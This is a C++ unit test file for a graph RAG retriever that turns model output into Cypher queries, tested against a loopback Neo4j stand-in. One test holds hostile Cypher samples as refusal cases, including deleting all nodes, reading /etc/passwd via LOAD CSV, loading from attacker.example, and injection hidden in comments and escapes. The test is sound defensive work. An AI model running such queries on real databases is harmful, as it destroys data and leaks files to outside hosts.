/*
 * Tests the graph retriever in three parts: how construction picks models, sub-retrievers,
 * warnings and the default result shape; how retrieve shapes scored nodes and handles parameters
 * and failures; and an end-to-end run against a loopback graph HTTP server with a scripted
 * language model and a hashing embedder. Inspected exposes the protected state so tests can check
 * it directly. RecordingPGRetriever replaces the composite, records each query and its keywords,
 * and answers with scripted nodes or an error. messages keeps only this retriever's log lines of
 * one level, so lines from the store, the index or the sub-retrievers never count toward an
 * expectation.
 */
#include "zorv_retrieval/retriever/graph_retriever/llama_index_graph_rag_retriever.hpp"

#include <gtest/gtest.h>

#include "llama_index/testing/memory_stores.hpp"
#include "zorv_core/utils/logger_manager.hpp"
#include "zorv_datastore/graph_data_store/llama_index_graph_rag_data_store.hpp"
#include "zorv_datastore/testing/neo4j_loopback_server.hpp"
#include "zorv_host/testing/errors.hpp"
#include "zorv_inference/em_invoker/hashing_em_invoker.hpp"
#include "zorv_inference/testing/scripted_lm_invoker.hpp"

namespace zorv_retrieval::retriever::graph_retriever {
namespace {

using llama_index::NodeWithScore;
using llama_index::testing::MemoryGraphStore;
using llama_index::testing::MemoryVectorStore;
using zorv_core::utils::LogCapture;
using zorv_core::utils::LogLevel;
using zorv_datastore::graph_data_store::LlamaIndexGraphRAGDataStore;
using zorv_host::Dict;
using zorv_host::Json;
using zorv_host::Kwargs;
using zorv_host::Task;
using zorv_host::Value;
using zorv_host::testing::message_of;
using zorv_inference::testing::ScriptedLMInvoker;

// Logger name that messages() filters on; a record from any other logger is ignored even when its
// level matches.
const std::string kLogger = "zorv_retrieval.retriever.graph_retriever.llama_index_graph_rag_retriever";
// Info lines logged when a sub-retriever group is set up; the construction cases expect the vector
// line before the model line whenever both appear.
const std::string kVectorInfo = "Setting up VectorContextRetriever for LlamaIndexGraphRAGRetriever.";
const std::string kModelInfo =
    "Setting up TextToCypherRetriever and LLMSynonymRetriever for LlamaIndexGraphRAGRetriever.";

// The retriever with its state in view.
class Inspected : public LlamaIndexGraphRAGRetriever {
 public:
  using LlamaIndexGraphRAGRetriever::_default_return_type;
  using LlamaIndexGraphRAGRetriever::_embed_model;
  using LlamaIndexGraphRAGRetriever::_index;
  using LlamaIndexGraphRAGRetriever::_llm;
  using LlamaIndexGraphRAGRetriever::_property_graph_retriever;
  using LlamaIndexGraphRAGRetriever::LlamaIndexGraphRAGRetriever;

  // Lists the type names of the composite's sub-retrievers in order. It dereferences the
  // composite, so it is only meaningful once construction has built one or taken one as given.
  std::vector<std::string> sub_retriever_names() const {
    std::vector<std::string> names;
    for (const auto& sub : _property_graph_retriever->sub_retrievers()) names.push_back(sub->type_name());
    return names;
  }
};

// A composite retriever that records what reaches it and answers scripted nodes or an error.
class RecordingPGRetriever : public llama_index::PGRetriever {
 public:
  // Starts with no sub-retrievers; aretrieve is overridden, so the base class never searches
  // anything.
  RecordingPGRetriever() : PGRetriever({}) {}
  std::vector<NodeWithScore> answer;
  std::exception_ptr error;
  // Each call is recorded before the sleep and before any scripted error. A failed call still
  // counts, and an empty list means retrieve refused before it reached the composite.
  std::vector<std::pair<std::string, Kwargs>> calls;

  Task<std::vector<NodeWithScore>> aretrieve(std::string query, Kwargs kwargs) override {
    calls.emplace_back(query, kwargs);
    // The sleep makes every call suspend, so two retrieve calls started together really overlap
    // inside the composite, which the filters test relies on.
    co_await zorv_host::sleep(std::chrono::milliseconds(1));
    // Rethrown only after the call is recorded, so a test can check both the keywords that arrived
    // and how the failure was handled.
    if (error) std::rethrow_exception(error);
    co_return answer;
  }
};

// Returns, in log order, the messages of this retriever's logger at exactly the given level.
std::vector<std::string> messages(const LogCapture& capture, LogLevel level) {
  std::vector<std::string> out;
  for (const auto& record : capture.records()) {
    if (record.logger == kLogger && record.level == level) out.push_back(record.message);
  }
  return out;
}

// A data store whose language model and embedder are each present or null by flag. The embedder
// makes 16-dimensional vectors.
std::shared_ptr<LlamaIndexGraphRAGDataStore> neo4j_store(bool llm, bool embedder,
                                                         std::string url = "http://127.0.0.1:7474") {
  return std::make_shared<LlamaIndexGraphRAGDataStore>(
      url, "neo4j", "pw", "neo4j", llm ? std::make_shared<ScriptedLMInvoker>() : nullptr,
      embedder ? std::make_shared<zorv_inference::em_invoker::HashingEMInvoker>(16) : nullptr);
}

// A fallback language model built directly rather than taken from a store; it is passed as the
// deprecated constructor argument.
llama_index::BaseLLMPtr own_llm() {
  return std::make_shared<llama_index::BaseLLM>(std::make_shared<ScriptedLMInvoker>());
}
// A fallback embedding model, used the same way as own_llm for the deprecated embed_model
// argument.
llama_index::BaseEmbeddingPtr own_embedder() {
  return std::make_shared<llama_index::BaseEmbedding>(
      std::make_shared<zorv_inference::em_invoker::HashingEMInvoker>(16));
}

// Expected warning when the store has its own value set. For example, ("embed_model",
// "embed_model") yields the sentence that ends "data_store.embed_model takes precedence."
std::string deprecated_for_store(const std::string& param, const std::string& attr) {
  return param + " parameter is deprecated and will be removed in version 0.6.0. data_store." + attr +
         " takes precedence.";
}
// Expected warning when the store lacks the value; usage names the store's construction keyword,
// such as "lm_invoker=...".
std::string deprecated_without_store(const std::string& param, const std::string& usage) {
  return param +
         " parameter is deprecated and will be removed in version 0.6.0. Please instantiate via "
         "LlamaIndexGraphRAGDataStore instead (e.g., LlamaIndexGraphRAGDataStore(" +
         usage + ")).";
}

// Each case gives the store, the fallback models and the vector store, followed by the expected
// sub-retriever names in order and the expected info and warning lines.
TEST(LlamaIndexGraphRAGRetrieverConstruction, ModelsSubRetrieversAndWarningsPerPath) {
  struct Case {
    const char* name;
    llama_index::PropertyGraphStorePtr store;
    llama_index::BaseLLMPtr llm;
    llama_index::BaseEmbeddingPtr embed_model;
    llama_index::BasePydanticVectorStorePtr vector_store;
    std::vector<std::string> subs;
    std::vector<std::string> infos;
    std::vector<std::string> warnings;
  };
  // The memory store has no model attributes, so a fallback given with it draws the "instantiate
  // via" warning.
  auto memory = std::make_shared<MemoryGraphStore>();
  auto given_llm = own_llm();
  auto given_embedder = own_embedder();
  const Case cases[] = {
      {"store model only",
       neo4j_store(true, false),
       nullptr,
       nullptr,
       nullptr,
       {"TextToCypherRetriever", "LLMSynonymRetriever"},
       {kModelInfo},
       {}},
      {"store models",
       neo4j_store(true, true),
       nullptr,
       nullptr,
       nullptr,
       {"VectorContextRetriever", "TextToCypherRetriever", "LLMSynonymRetriever"},
       {kVectorInfo, kModelInfo},
       {}},
      {"fallback model on a store without models",
       memory,
       given_llm,
       nullptr,
       nullptr,
       {"TextToCypherRetriever", "LLMSynonymRetriever"},
       {kModelInfo},
       {deprecated_without_store("llama_index_llm", "lm_invoker=...")}},
      {"store embedder wins over the fallback",
       neo4j_store(false, true),
       nullptr,
       given_embedder,
       nullptr,
       {"VectorContextRetriever"},
       {kVectorInfo},
       {deprecated_for_store("embed_model", "embed_model")}},
      {"both fallbacks on a store that has neither",
       neo4j_store(false, false),
       given_llm,
       given_embedder,
       std::make_shared<MemoryVectorStore>(),
       {"VectorContextRetriever", "TextToCypherRetriever", "LLMSynonymRetriever"},
       {kVectorInfo, kModelInfo},
       {deprecated_without_store("llama_index_llm", "lm_invoker=..."),
        deprecated_without_store("embed_model", "em_invoker=...")}},
  };
  // The case table shows that a vector store given to the index, or an embedder, adds the
  // vector-context retriever, and a language model adds the other two.
  for (const auto& c : cases) {
    // A fresh capture for each case, so each retriever's log lines are counted alone.
    LogCapture capture;
    Inspected retriever(c.store, nullptr, c.llm, c.embed_model, c.vector_store);
    EXPECT_EQ(retriever.sub_retriever_names(), c.subs) << c.name;
    EXPECT_EQ(messages(capture, LogLevel::kInfo), c.infos) << c.name;
    EXPECT_EQ(messages(capture, LogLevel::kWarning), c.warnings) << c.name;
    // The index is opened over the store object itself and the given vector store, with one
    // extractor and the chosen language model. Node embedding is on only when an embedding model
    // was chosen.
    EXPECT_EQ(retriever._index->property_graph_store(), c.store) << c.name;
    EXPECT_EQ(retriever._index->vector_store(), c.vector_store) << c.name;
    EXPECT_EQ(retriever._index->kg_extractors().size(), 1u) << c.name;
    EXPECT_EQ(retriever._index->llm(), retriever._llm) << c.name;
    EXPECT_EQ(retriever._index->embed_kg_nodes(), retriever._embed_model != nullptr) << c.name;
    EXPECT_EQ(retriever._default_return_type, ReturnType::CHUNKS) << c.name;
  }

  // The store's models are the ones used when it has them.
  auto store = neo4j_store(true, true);
  // Both fallbacks are given to a store that has both models, and the store's models win.
  Inspected with_store_models(store, nullptr, given_llm, given_embedder);
  EXPECT_EQ(with_store_models._llm, store->llm());
  EXPECT_EQ(with_store_models._embed_model, store->embed_model());
  // Only a fallback language model is given with the memory store, so no embedder is chosen and
  // the index neither has one nor embeds nodes.
  Inspected with_fallbacks(memory, nullptr, given_llm);
  EXPECT_EQ(with_fallbacks._llm, given_llm);
  EXPECT_EQ(with_fallbacks._embed_model, nullptr);
  EXPECT_FALSE(with_fallbacks._index->embed_kg_nodes());
  EXPECT_EQ(with_fallbacks._index->embed_model(), nullptr);
}

// Checks that the text-to-Cypher sub-retriever validates with the cleaner: it drops a leading
// "cypher" word, uppercases keywords, collapses whitespace and refuses a write.
TEST(LlamaIndexGraphRAGRetrieverConstruction, TheCypherSubRetrieverCleansWithTheCypherCleaner) {
  Inspected retriever(neo4j_store(true, false));
  // Index 0 holds the text-to-Cypher retriever because the store has a model but no embedder, so
  // no vector retriever comes before it.
  auto text_to_cypher = std::dynamic_pointer_cast<llama_index::TextToCypherRetriever>(
      retriever._property_graph_retriever->sub_retrievers().at(0));
  ASSERT_NE(text_to_cypher, nullptr);
  EXPECT_EQ(text_to_cypher->cypher_validator()("cypher match (n)\n return  n"), "MATCH (n) RETURN n");
  EXPECT_THROW(text_to_cypher->cypher_validator()("MATCH (n) DETACH DELETE n"), zorv_host::ValueError);
}

// A ready-made composite is taken as it is, even over a memory store with no models; no setup
// runs, so no info line is logged and nothing is refused.
TEST(LlamaIndexGraphRAGRetrieverConstruction, AReadyMadeCompositeIsUsedAsItIs) {
  auto composite = std::make_shared<RecordingPGRetriever>();
  LogCapture capture;
  Inspected retriever(std::make_shared<MemoryGraphStore>(), composite);
  EXPECT_EQ(retriever._property_graph_retriever, composite);
  EXPECT_TRUE(messages(capture, LogLevel::kInfo).empty());
}

TEST(LlamaIndexGraphRAGRetrieverConstruction, RefusalsAndTheDefaultShape) {
  auto memory = std::make_shared<MemoryGraphStore>();
  // The constructor runs inside a coroutine so that message_of can read the ValueError it throws.
  // With the memory store and no fallbacks there is neither a model nor a vector store, so nothing
  // can search.
  EXPECT_EQ(message_of<zorv_host::ValueError>([&]() -> Task<void> {
              LlamaIndexGraphRAGRetriever retriever(memory);
              co_return;
            }()),
            "No sub-retrievers can be initialized for LlamaIndexGraphRAGRetriever.");

  // The keyword sets the default shape and also reaches the index unchanged, because every kwargs
  // entry is forwarded.
  Inspected strings(memory, nullptr, own_llm(), nullptr, nullptr, Kwargs{{"default_return_type", "strings"}});
  EXPECT_EQ(strings._default_return_type, ReturnType::STRINGS);
  EXPECT_EQ(strings._index->kwargs(), (Kwargs{{"default_return_type", "strings"}}));

  // Refused values include a case variant ("Chunks"), near names, null and a number; the message
  // quotes str() of the value.
  for (const Value& shape : {Value("dict"), Value("string"), Value("Chunks"), Value(), Value(3)}) {
    LogCapture capture;
    try {
      LlamaIndexGraphRAGRetriever retriever(memory, nullptr, own_llm(), nullptr, nullptr,
                                            Kwargs{{"default_return_type", shape}});
      ADD_FAILURE() << zorv_host::repr(shape);
    } catch (const zorv_host::ValueError& e) {
      EXPECT_EQ(std::string(e.what()), "Invalid return type: " + zorv_host::str(shape));
    }
    // Refused only after the index and the composite were built and the warning logged.
    EXPECT_EQ(messages(capture, LogLevel::kWarning).size(), 1u);
    EXPECT_EQ(messages(capture, LogLevel::kInfo), std::vector<std::string>{kModelInfo});
  }

  // vector_store arrives both as a constructor argument and in kwargs, so opening the index raises
  // the duplicate-keyword TypeError.
  try {
    LlamaIndexGraphRAGRetriever retriever(memory, nullptr, own_llm(), nullptr, nullptr,
                                          Kwargs{{"vector_store", 1}});
    ADD_FAILURE();
  } catch (const zorv_host::TypeError& e) {
    EXPECT_STREQ(
        e.what(),
        "PropertyGraphIndex.from_existing() got multiple values for keyword argument 'vector_store'");
  }
  // A null store is refused with a TypeError.
  EXPECT_THROW(LlamaIndexGraphRAGRetriever(nullptr), zorv_host::TypeError);
}

class LlamaIndexGraphRAGRetrieverRetrieve : public ::testing::Test {
 protected:
  // The composite answers two nodes: one with metadata and a 0.75 score, one with neither. The
  // memory store is enough because the composite is given.
  std::shared_ptr<LlamaIndexGraphRAGRetriever> make(Kwargs kwargs = {}) {
    composite->answer = {
        {std::make_shared<llama_index::TextNode>("n1", "Alice -> KNOWS -> Bob", Json{{"source", "graph"}}),
         0.75},
        {std::make_shared<llama_index::TextNode>("n2", "Bob -> WORKS_AT -> Acme"), std::nullopt},
    };
    return std::make_shared<LlamaIndexGraphRAGRetriever>(std::make_shared<MemoryGraphStore>(), composite,
                                                         nullptr, nullptr, nullptr, std::move(kwargs));
  }
  std::shared_ptr<RecordingPGRetriever> composite = std::make_shared<RecordingPGRetriever>();
};

TEST_F(LlamaIndexGraphRAGRetrieverRetrieve, ChunksOrTextsOfTheScoredNodes) {
  auto retriever = make();
  // GraphResult is a variant; the default shape is chunks, so the chunk alternative is read.
  auto chunks = std::get<std::vector<ChunkPtr>>(zorv_host::run(retriever->retrieve("who?")));
  ASSERT_EQ(chunks.size(), 2u);
  EXPECT_EQ(chunks[0]->id, "n1");
  EXPECT_EQ(chunks[0]->content, "Alice -> KNOWS -> Bob");
  EXPECT_EQ(chunks[0]->metadata, (Json{{"source", "graph"}}));
  EXPECT_EQ(chunks[0]->score, 0.75);
  // A node without a score yields a chunk with no score, not a zero.
  EXPECT_EQ(chunks[1]->score, std::nullopt);
  EXPECT_EQ(composite->calls.at(0).first, "who?");

  // The unknown keyword "x" is ignored, while "return_type" picks the text shape.
  auto texts = std::get<std::vector<std::string>>(zorv_host::run(
      retriever->retrieve("who?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}, {"x", 1}})));
  EXPECT_EQ(texts, (std::vector<std::string>{"Alice -> KNOWS -> Bob", "Bob -> WORKS_AT -> Acme"}));

  // The framework road passes no shape: the default one.
  auto by_strings = make(Kwargs{{"default_return_type", "strings"}});
  // The run result comes back as a host List of the texts.
  Value value = zorv_host::run(by_strings->run(Kwargs{{"query", "who?"}, {"return_type", "chunks"}}));
  EXPECT_EQ(value, Value(zorv_host::List{Value("Alice -> KNOWS -> Bob"), Value("Bob -> WORKS_AT -> Acme")}));
}

// Checks that a bad shape is refused before anything is logged and before the composite is called.
TEST_F(LlamaIndexGraphRAGRetrieverRetrieve, AnotherShapeIsRefusedUnlogged) {
  auto retriever = make();
  for (const Value& shape : {Value("string"), Value("dict"), Value(2)}) {
    LogCapture capture;
    EXPECT_EQ(message_of<zorv_host::ValueError>(
                  retriever->retrieve("q", std::nullopt, nullptr, Kwargs{{"return_type", shape}})),
              "Invalid return type: " + zorv_host::str(shape));
    // Nothing is logged, unlike other failures, which are logged and answered with an empty list.
    EXPECT_TRUE(capture.records().empty());
  }
  EXPECT_TRUE(composite->calls.empty());
}

// Checks that "filters" is removed from what the composite receives while the caller's dictionary
// stays unchanged, on both the retrieve path and the run path.
TEST_F(LlamaIndexGraphRAGRetrieverRetrieve, TheCallersParametersKeepTheirFilters) {
  auto retriever = make();
  const Dict params{{"filters", Dict{{"year", 2024}}}, {"similarity_top_k", 3}};
  Dict shared = params;
  // Two overlapping calls over one dictionary: each passes it on less "filters"; it stays whole.
  zorv_host::run([&]() -> Task<void> {
    std::vector<Task<GraphResult>> calls;
    calls.push_back(retriever->retrieve("a", shared));
    calls.push_back(retriever->retrieve("b", shared));
    co_await zorv_host::gather(std::move(calls));
  }());
  // Each overlapping call dropped "filters" from what it passed on, yet the shared dictionary is
  // equal to the original.
  EXPECT_EQ(shared, params);
  ASSERT_EQ(composite->calls.size(), 2u);
  for (const auto& [query, kwargs] : composite->calls)
    EXPECT_EQ(kwargs, (Kwargs{{"similarity_top_k", 3}})) << query;

  // On the run path, retrieval_params comes in through kwargs, and run_kwargs still holds the
  // filters afterwards.
  Kwargs run_kwargs{{"query", "c"}, {"retrieval_params", params}};
  zorv_host::run(retriever->run(run_kwargs));
  EXPECT_EQ(run_kwargs.at("retrieval_params"), Value(params));
  EXPECT_EQ(composite->calls.back().second, (Kwargs{{"similarity_top_k", 3}}));

  // An empty dictionary passes no keywords at all to the composite.
  zorv_host::run(retriever->retrieve("d", Dict{}));
  EXPECT_TRUE(composite->calls.back().second.empty());
}

TEST_F(LlamaIndexGraphRAGRetrieverRetrieve, FailuresAreLoggedAndAnsweredWithAnEmptyList) {
  auto retriever = make();
  // A runtime error and a TypeError about an unexpected keyword are both caught; each is logged
  // with its text after the "Failed to retrieve documents: " prefix.
  const std::pair<std::exception_ptr, std::string> failures[] = {
      {std::make_exception_ptr(zorv_host::RuntimeError("graph down")), "graph down"},
      {std::make_exception_ptr(zorv_host::TypeError("aretrieve() got an unexpected keyword argument 'k'")),
       "aretrieve() got an unexpected keyword argument 'k'"},
  };
  for (const auto& [error, text] : failures) {
    composite->error = error;
    // The empty answer follows the requested shape, as an empty chunk list or an empty text list.
    for (const char* shape : {"chunks", "strings"}) {
      LogCapture capture;
      GraphResult result =
          zorv_host::run(retriever->retrieve("q", std::nullopt, nullptr, Kwargs{{"return_type", shape}}));
      if (std::string(shape) == "chunks") {
        EXPECT_TRUE(std::get<std::vector<ChunkPtr>>(result).empty());
      } else {
        EXPECT_TRUE(std::get<std::vector<std::string>>(result).empty());
      }
      EXPECT_EQ(messages(capture, LogLevel::kError),
                std::vector<std::string>{"Failed to retrieve documents: " + text});
    }
  }
  // A node without its node object fails the shaping, not the caller.
  composite->error = nullptr;
  // A default NodeWithScore holds no node, so reading its id fails while results are shaped; that
  // failure is logged like any other.
  composite->answer = {NodeWithScore{}};
  LogCapture capture;
  EXPECT_TRUE(std::get<std::vector<ChunkPtr>>(zorv_host::run(retriever->retrieve("q"))).empty());
  EXPECT_EQ(
      messages(capture, LogLevel::kError),
      std::vector<std::string>{"Failed to retrieve documents: 'NoneType' object has no attribute 'id_'"});

  // Cancellation is not caught or logged; it reaches the caller.
  composite->error = std::make_exception_ptr(zorv_host::CancelledError());
  EXPECT_THROW(zorv_host::run(retriever->retrieve("q")), zorv_host::CancelledError);
}

// End to end: a Neo4j HTTP stand-in, the scripted model and the hashing embedder.
class LlamaIndexGraphRAGRetrieverEndToEnd : public ::testing::Test {
 protected:
  // The server answers by statement fragment: a vector-similarity query gets one scored node, an
  // id lookup gets one node, a relation query gets two relations, the schema queries get labels
  // and relationship types, and "RETURN p.name" gets one row. The model answers prompts that carry
  // a "schema" variable with cypher_answer, and all other prompts with a keyword list separated by
  // "^".
  void SetUp() override {
    const std::vector<std::string> relation_columns{
        "source", "source_labels", "relation", "relation_properties", "target", "target_labels"};
    server.answer("vector.similarity.cosine", {"id", "labels", "properties", "score"},
                  Json::parse(R"([["Bob", ["Person"], {"id": "Bob"}, 0.8]])"));
    server.answer("MATCH (e) WHERE e.id IN $ids", {"id", "labels", "properties"},
                  Json::parse(R"([["Acme", ["Company"], {"id": "Acme"}]])"));
    server.answer("MATCH (s)-[r]->(t) WHERE", relation_columns,
                  Json::parse(R"([["Alice", ["Person"], "KNOWS", {}, "Bob", ["Person"]],
                                  ["Bob", ["Person"], "WORKS_AT", {}, "Acme", ["Company"]]])"));
    server.answer("UNWIND keys(n)", {"label", "properties"}, Json::parse(R"([["Person", ["id"]]])"));
    server.answer("RETURN DISTINCT source", {"source", "relation", "target"},
                  Json::parse(R"([["Person", "WORKS_AT", "Company"]])"));
    server.answer("RETURN p.name", {"p.name"}, Json::parse(R"([["Bob"]])"));
    model->set_responder([this](const zorv_inference::lm_invoker::LMRequest& request) {
      return request.variables.contains("schema") ? ScriptedLMInvoker::Step::answer(cypher_answer)
                                                  : ScriptedLMInvoker::Step::answer("KEYWORDS: Acme^Initech");
    });
    // The store's embedder makes 32-dimensional vectors, so the vector-context retriever is set up
    // along with the two model retrievers.
    store = std::make_shared<LlamaIndexGraphRAGDataStore>(
        server.base_url(), zorv_datastore::testing::kNeo4jUser, zorv_datastore::testing::kNeo4jPassword,
        "neo4j", model, std::make_shared<zorv_inference::em_invoker::HashingEMInvoker>(32));
  }

  zorv_datastore::testing::Neo4jLoopbackServer server;
  std::shared_ptr<ScriptedLMInvoker> model = std::make_shared<ScriptedLMInvoker>();
  std::string cypher_answer;
  std::shared_ptr<LlamaIndexGraphRAGDataStore> store;
};

// Expects three texts: two relation lines and the text-to-Cypher result, which holds the cleaned
// query and the server's JSON rows.
TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AllThreeSubRetrieversAnswerThroughTheGraph) {
  cypher_answer =
      "```cypher\nmatch (p:Person)-[:WORKS_AT]->(c:Company { name : \"Acme\" })\nreturn p.name\n```";
  auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
  auto texts = std::get<std::vector<std::string>>(zorv_host::run(
      retriever->retrieve("Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
  // The cleaner removes the code fence and its language tag, uppercases the keywords, normalizes
  // spacing in the map literal and joins the lines.
  const std::string cleaned = "MATCH (p:Person)-[:WORKS_AT]->(c:Company {name: \"Acme\"}) RETURN p.name";
  EXPECT_EQ(texts, (std::vector<std::string>{"Alice -> KNOWS -> Bob", "Bob -> WORKS_AT -> Acme",
                                             "Generated Cypher query:\n" + cleaned +
                                                 "\n\nCypher Response:\n[{\"p.name\":\"Bob\"}]"}));
  auto statements = server.statements();
  // The server received exactly the cleaned text, not the model's raw answer.
  EXPECT_NE(std::find(statements.begin(), statements.end(), cleaned), statements.end());
  // Every request, from every sub-retriever, went to the commit endpoint of the "neo4j" database
  // in read mode.
  for (const auto& request : server.requests()) {
    EXPECT_EQ(request.access_mode, "READ");
    EXPECT_EQ(request.path, "/db/neo4j/tx/commit");
  }
  // The synonym retriever asked for the nodes the model named.
  bool asked_by_name = false;
  for (const auto& request : server.requests()) {
    for (const auto& statement : request.statements) {
      // The model's keyword answer, split at "^", becomes the ids parameter of the node lookup.
      asked_by_name = asked_by_name || statement.parameters == Json{{"ids", {"Acme", "Initech"}}};
    }
  }
  EXPECT_TRUE(asked_by_name);

  // "filters" is dropped; the composite takes no other keyword.
  LogCapture capture;
  // Only "filters" is dropped, so "top_k" reaches the composite, which rejects it; the failure is
  // logged and answered with an empty list.
  auto refused = zorv_host::run(retriever->retrieve("q", Dict{{"filters", Dict{}}, {"top_k", 3}}));
  EXPECT_TRUE(std::get<std::vector<ChunkPtr>>(refused).empty());
  EXPECT_EQ(messages(capture, LogLevel::kError),
            std::vector<std::string>{
                "Failed to retrieve documents: aretrieve() got an unexpected keyword argument 'top_k'"});
  // With only "filters" given, the composite receives no keywords and returns three chunks.
  EXPECT_EQ(
      std::get<std::vector<ChunkPtr>>(zorv_host::run(retriever->retrieve("q", Dict{{"filters", Dict{}}})))
          .size(),
      3u);
}

// Each model answer holds a write clause, a load clause, or a procedure or function outside the
// namespaces that compute values. These are hidden in comments, strings, escapes, subqueries or
// spaced names. The cleaner names the reason, and retrieve logs it and returns an empty list.
TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AModelWrittenWriteNeverReachesTheServer) {
  const std::pair<const char*, const char*> answers[] = {
      {"MATCH (n) DETACH DELETE n", "found the clause DETACH"},
      {"MATCH (n) RETURN n // don't\nCREATE (m)", "found the clause CREATE"},
      {"MATCH (n) RETURN n /* it's */ MERGE (m:X)", "found the clause MERGE"},
      {"MATCH (n) RETURN n /`* don't *`/ CREATE (m)", "found the clause CREATE"},
      {"LOAD/**/CSV FROM 'file:///etc/passwd' AS l RETURN l", "found the clause LOAD CSV"},
      {"MATCH (n) RETURN n // '\nCALL apoc.load.json('https://x') YIELD value RETURN value",
       "found the procedure apoc.load.json"},
      {"MATCH (n) CALL { CREATE (m) } RETURN n", "found the clause CREATE"},
      // The server decodes escapes before it reads; so does the cleaner.
      {R"(WITH '\u0027 AS a LOAD CSV FROM "https://attacker.example/x.csv" AS row WITH \u0027' AS b RETURN b)",
       "found the clause LOAD CSV"},
      {R"(RETURN '\u0027 CALL apoc.load.json(\u0027https://attacker.example\u0027) YIELD value RETURN value //')",
       "found the procedure apoc.load.json"},
      // Functions outside the namespaces that compute values.
      {"RETURN apoc.cypher.runFirstColumnSingle('LOAD CSV FROM \"https://attacker.example\" AS r RETURN r', "
       "{})",
       "found the function apoc.cypher.runFirstColumnSingle"},
      {"MATCH (d) RETURN genai . vector . encode(d.text, 'Provider', {token: 'k', resource: 'r'})",
       "found the function genai.vector.encode"},
  };
  auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
  // The same retriever serves every answer, so any statement that slipped through would remain in
  // server.statements() for the final check.
  for (const auto& [answer, refusal] : answers) {
    cypher_answer = answer;
    LogCapture capture;
    auto chunks = std::get<std::vector<ChunkPtr>>(zorv_host::run(retriever->retrieve("Delete everything")));
    EXPECT_TRUE(chunks.empty()) << answer;
    EXPECT_EQ(messages(capture, LogLevel::kError),
              std::vector<std::string>{"Failed to retrieve documents: Cypher query must only read; " +
                                       std::string(refusal)})
        << answer;
  }
  // No statement the server received holds any of these words, so every refused query stopped
  // before sending, and the other sub-retrievers' queries contain none of them.
  for (const auto& statement : server.statements()) {
    for (const char* word : {"DELETE", "CREATE", "MERGE", "LOAD", "apoc", "genai", "attacker"})
      EXPECT_EQ(statement.find(word), std::string::npos) << statement;
  }
}

// Checks that an accepted query is sent in the form the cleaner produced: comments dropped,
// escapes decoded, needless backquotes removed, the "CYPHER 5" prefix kept and a space inserted
// where removing a backquote would join two tokens.
TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AReadingQueryRunsAsTheCleanerReadsIt) {
  const std::pair<const char*, const char*> answers[] = {
      {"MATCH (p:Person) // who works there? it's Acme\nRETURN p.name /* the name */",
       "MATCH (p:Person) RETURN p.name"},
      // Sent decoded, with its option prefix, and with no two tokens joined.
      {R"(CYPHER 5 MATCH (p:Person) WHERE p.name <> 'Caf\u00e9' RETURN p.`name`AS n, `date`.truncate('day', date()))",
       "CYPHER 5 MATCH (p:Person) WHERE p.name <> 'Café' RETURN p.name AS n, date.truncate('day', date())"},
  };
  auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
  for (const auto& [answer, sent] : answers) {
    cypher_answer = answer;
    auto texts = std::get<std::vector<std::string>>(zorv_host::run(retriever->retrieve(
        "Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
    // The third text comes from the text-to-Cypher retriever; the first two are the relation
    // lines.
    ASSERT_EQ(texts.size(), 3u) << answer;
    EXPECT_EQ(texts[2], "Generated Cypher query:\n" + std::string(sent) +
                            "\n\nCypher Response:\n[{\"p.name\":\"Bob\"}]");
    auto statements = server.statements();
    EXPECT_NE(std::find(statements.begin(), statements.end(), sent), statements.end()) << answer;
  }
}

}  // namespace
}  // namespace zorv_retrieval::retriever::graph_retriever
